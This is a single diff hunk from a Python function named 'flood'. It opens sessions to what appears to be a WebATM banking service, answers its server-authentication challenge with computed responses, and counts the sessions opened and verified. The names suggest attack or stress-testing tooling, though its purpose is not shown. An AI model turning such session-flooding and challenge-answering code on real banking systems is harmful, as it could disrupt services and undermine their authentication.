@@ -235,12 +235,17 @@ def flood(port, evil_ports, ca, path_id, key, iv, webatm, wkey, wiv, bank, sites
             session = client.session(origin, webatm)
             if not session:
                 continue
-            challenge = client.call(origin, {"FunctionName": "GetServerAuth", "SessionId": session}).get("result", "")
-            verdict = client.call(origin, {"FunctionName": "VerifyServerResponse", "SessionId": session,
-                                           "bResponse": answer_with(challenge, wkey, wiv)})
-            client.call(origin, {"FunctionName": "GetErrorCode", "SessionId": session})
             with lock:
                 opened[0] += 1
+            challenge = client.call(origin, {"FunctionName": "GetServerAuth", "SessionId": session}).get("result", "")
+            try:
+                response = answer_with(challenge, wkey, wiv)
+            except ValueError:
+                continue  # the session was given up already: no challenge
+            verdict = client.call(origin, {"FunctionName": "VerifyServerResponse", "SessionId": session,
+                                           "bResponse": response})
+            client.call(origin, {"FunctionName": "GetErrorCode", "SessionId": session})
+            with lock:
                 gates[0] += 1 if verdict.get("result") == "0" else 0
         client.close()
 
